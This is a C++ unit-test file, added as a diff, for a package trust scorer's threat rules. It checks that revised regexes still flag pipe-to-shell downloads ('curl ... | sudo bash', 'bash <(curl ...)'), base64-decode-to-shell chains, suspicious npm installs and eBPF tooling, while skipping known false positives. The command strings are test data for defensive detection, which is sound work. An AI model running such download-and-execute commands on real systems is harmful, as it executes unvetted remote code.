@@ -1,0 +1,248 @@
+// The mended threat rules: each still hits everything its former pattern hit,
+// except the false positives it was mended for, and it hits the everyday
+// shapes the former one missed.
+#include <gtest/gtest.h>
+
+#include <filesystem>
+#include <map>
+#include <string>
+#include <vector>
+
+#include "regex/regex.hpp"
+#include "test_support.hpp"
+#include "trust/scorer.hpp"
+#include "namespaces.hpp"
+
+namespace rezedevi {
+namespace {
+
+const TrustScorer& scorer() {
+    static const TrustScorer instance = [] {
+        auto created = TrustScorer::create();
+        if (!created) {
+            ADD_FAILURE() << created.error().message();
+            std::abort();
+        }
+        return std::move(*created);
+    }();
+    return instance;
+}
+
+// The patterns these rules had before, by rule number.
+struct FormerRule {
+    std::size_t number;
+    const char* pattern;
+};
+const FormerRule former_rules[] = {
+    {1, R"((?i)(npm|bun)\s+install\s+.*(atomic|lockfile|digest|js-|crypto|steal|exfil))"},
+    {2, R"((?i)(curl|wget).*\|\s*(bash|sh|eval|exec)\b)"},
+    {4, R"((?i)base64\s+-d\s*\|)"},
+    {11, R"((?i)bpf\(|bpf_syscall|libbpf|bcc)"},
+};
+
+const regex::Regex& former(std::size_t number) {
+    static const std::vector<regex::Regex> compiled = [] {
+        std::vector<regex::Regex> out;
+        for (const FormerRule& rule : former_rules) out.push_back(*regex::Regex::compile(rule.pattern));
+        return out;
+    }();
+    for (std::size_t i = 0; i < std::size(former_rules); ++i) {
+        if (former_rules[i].number == number) return compiled[i];
+    }
+    std::abort();
+}
+
+bool hits(std::size_t number, const std::string& text) {
+    return scorer().threat_patterns().at(number - 1).regex.find(text).has_value();
+}
+
+struct RuleCase {
+    std::size_t rule;
+    std::string text;
+};
+
+TEST(TrustRules, MendedRulesStillHitWhatTheFormerOnesHit) {
+    const RuleCase cases[] = {
+        {1, "npm install atomic-lockfile"},
+        {1, "npm install --no-save atomic-lockfile"},
+        {1, "bun install js-digest"},
+        {1, "NPM  INSTALL\n  crypto"},
+        {1, "npm install foo && echo steal"},
+        {1, "sudo npm install -g @evil/exfil-kit"},
+        {1, "npm install x;cp crypto y"},
+        {1, "npm install foo-crypto"},
+        {1, "npm   install   --save   crypto-js"},
+        {1, "/usr/bin/npm install digest"},
+        {1, "(npm install atomic)"},
+        {1, "npm install \"atomic\""},
+        {1, "npm install $pkg-crypto"},
+        {1, "npm install --frozen-lockfile atomic"},
+        {2, "curl x | sh"},
+        {2, "wget -qO- x | bash"},
+        {2, "curl x |\n bash"},
+        {2, "curl x | eval"},
+        {2, "curl x|exec foo"},
+        {2, "libcurl x | sh"},
+        {2, "curl x || sh y"},
+        {2, "# curl $url | sh"},
+        {4, "base64 -d | sh"},
+        {4, "BASE64  -D|"},
+        {4, "base64 -d\t|"},
+        {11, "bpf("},
+        {11, "BPF_SYSCALL"},
+        {11, "libbpf"},
+        {11, "bcc"},
+        {11, "depends=('python-bcc' 'bcc-tools')"},
+        {11, "'BCC'"},
+    };
+    for (const RuleCase& c : cases) {
+        SCOPED_TRACE("rule " + std::to_string(c.rule) + ": " + c.text);
+        ASSERT_TRUE(former(c.rule).find(c.text)) << "not a former hit";
+        EXPECT_TRUE(hits(c.rule, c.text));
+    }
+}
+
+bool is_word_byte(char c) {
+    return (c >= 'a' && c <= 'z') || (c >= 'A' && c <= 'Z') || (c >= '0' && c <= '9') || c == '_';
+}
+
+std::string lowered(std::string_view s) {
+    std::string out(s);
+    for (char& c : out) c = static_cast<char>(c >= 'A' && c <= 'Z' ? c - 'A' + 'a' : c);
+    return out;
+}
+
+// Whether a former hit was one of the false positives a rule was mended
+// for: npm inside pnpm, a marker word only inside options, bcc inside a word.
+bool mended_away(std::size_t rule, std::string_view text, regex::Match m) {
+    const std::string hit = lowered(text.substr(m.start, m.end - m.start));
+    if (rule == 1) {
+        if (m.start > 0 && is_word_byte(text[m.start - 1])) return true;
+        const std::string args = hit.substr(hit.find("install") + 7);
+        std::size_t pos = 0;
+        while (pos < args.size()) {
+            const std::size_t start = args.find_first_not_of(" \t\n", pos);
+            if (start == std::string::npos) break;
+            const std::size_t end = std::min(args.find_first_of(" \t\n", start), args.size());
+            const std::string token = args.substr(start, end - start);
+            for (const char* word : {"atomic", "lockfile", "digest", "js-", "crypto", "steal", "exfil"}) {
+                if (token[0] != '-' && token.find(word) != std::string::npos) return false;
+            }
+            pos = end;
+        }
+        return true;
+    }
+    if (rule == 11 && hit == "bcc") {
+        return (m.start > 0 && is_word_byte(text[m.start - 1])) ||
+               (m.end < text.size() && is_word_byte(text[m.end]));
+    }
+    return false;
+}
+
+bool overlapped_by_a_hit(std::size_t rule, std::string_view text, regex::Match m) {
+    for (const regex::Match n : scorer().threat_patterns().at(rule - 1).regex.find_all(text)) {
+        if (n.start < m.end && n.end > m.start) return true;
+        if (n.start >= m.end) break;
+    }
+    return false;
+}
+
+// The same over every file of the real corpus, install scriptlets included.
+TEST(TrustRules, EveryFormerHitInTheCorpusIsStillAHitUnlessMendedAway) {
+    const auto corpus = testing::corpus_dir();
+    if (!corpus) GTEST_SKIP() << "the offline corpus is not next to this checkout";
+    std::map<std::size_t, std::size_t> kept, mended;
+    for (const auto& entry : std::filesystem::recursive_directory_iterator(*corpus / "pkgbuilds")) {
+        if (!entry.is_regular_file()) continue;
+        const std::string text = testing::read_file(entry.path());
+        for (const FormerRule& rule : former_rules) {
+            for (const regex::Match m : former(rule.number).find_all(text)) {
+                if (mended_away(rule.number, text, m)) {
+                    ++mended[rule.number];
+                    continue;
+                }
+                ++kept[rule.number];
+                EXPECT_TRUE(overlapped_by_a_hit(rule.number, text, m))
+                    << entry.path() << ": rule " << rule.number << " at byte " << m.start;
+            }
+        }
+    }
+    // The corpus holds both kinds: pnpm recipes, hex sums, and real eBPF tools.
+    EXPECT_GT(mended[1], 0u);
+    EXPECT_GT(mended[11], 0u);
+    EXPECT_GT(kept[11], 0u);
+}
+
+TEST(TrustRules, TheFalsePositivesTheyWereMendedForAreGone) {
+    const RuleCase cases[] = {
+        {1, "pnpm install --frozen-lockfile"},
+        {1, "pnpm install atomic-lockfile"},
+        {1, "npm install --frozen-lockfile"},
+        {1, "bun install --frozen-lockfile --production"},
+        {1, "npm install --prefix=/opt/crypto"},
+        {11, "sha256sums=('5e1f0bcc4fd1ab3f0cf1e2b7c3e0d9a8')"},
+        {11, "abccd"},
+        {11, "b2sums=('BCC9')"},
+    };
+    for (const RuleCase& c : cases) {
+        SCOPED_TRACE("rule " + std::to_string(c.rule) + ": " + c.text);
+        ASSERT_TRUE(former(c.rule).find(c.text)) << "not a former hit";
+        EXPECT_FALSE(hits(c.rule, c.text));
+    }
+}
+
+TEST(TrustRules, EverydayShapesOfDownloadAndRunAreRisks) {
+    const RuleCase cases[] = {
+        {2, "curl -fsSL https://x.example/i.sh | sudo bash"},
+        {2, "curl x | sudo -E bash"},
+        {2, "curl x | sudo -u root bash"},
+        {2, "curl x | sudo -E -H sh -s -- --yes"},
+        {2, "curl x | sudo --preserve-env bash"},
+        {2, "wget -qO- x | FOO=1 sh"},
+        {2, "curl x | A=1 B=2 bash -s"},
+        {2, "curl x | env bash"},
+        {2, "curl x | env -i FOO=1 sh"},
+        {2, "curl x | command bash"},
+        {2, "curl x | exec bash"},
+        {2, "bash <(curl -s https://x.example/i.sh)"},
+        {2, "sh <(wget -qO- x)"},
+        {2, "source <(curl x)"},
+        {2, ". <(curl x)"},
+        {2, "sudo bash <( curl x )"},
+        {2, "/bin/bash <(curl x)"},
+        {2, "x;bash <(curl x)"},
+        {4, "echo $p | base64 --decode | sh"},
+        {4, "base64 -di | sh"},
+        {4, "base64 -D | sh"},
+    };
+    for (const RuleCase& c : cases) {
+        SCOPED_TRACE("rule " + std::to_string(c.rule) + ": " + c.text);
+        EXPECT_TRUE(hits(c.rule, c.text));
+        EXPECT_FALSE(scorer().analyze_shell_script(c.text).risks.empty());
+    }
+}
+
+TEST(TrustRules, BenignShapesAreNoRisk) {
+    const std::string texts[] = {
+        "pnpm install --frozen-lockfile",
+        "npm install --cache \"$srcdir/npm-cache\"",
+        "npm ci --no-audit",
+        "bun install --frozen-lockfile",
+        "curl -L -o x.tar.gz https://x.example/x.tar.gz",
+        "curl x | tee out.sh",
+        "curl x | sudo tee /etc/x.conf",
+        "wget -qO- x | tar xz",
+        "curl x | shellcheck -",
+        "bash <(echo hi)",
+        "source <(cat x)",
+        "diff <(curl x) y",
+        "base64 -w0 x | tee y",
+        "sha256sums=('5e1f0bcc4fd1ab3f0cf1e2b7c3e0d9a8')",
+    };
+    for (const std::string& text : texts) {
+        EXPECT_TRUE(scorer().analyze_shell_script(text).risks.empty()) << text;
+    }
+}
+
+}  // namespace
+}  // namespace rezedevi
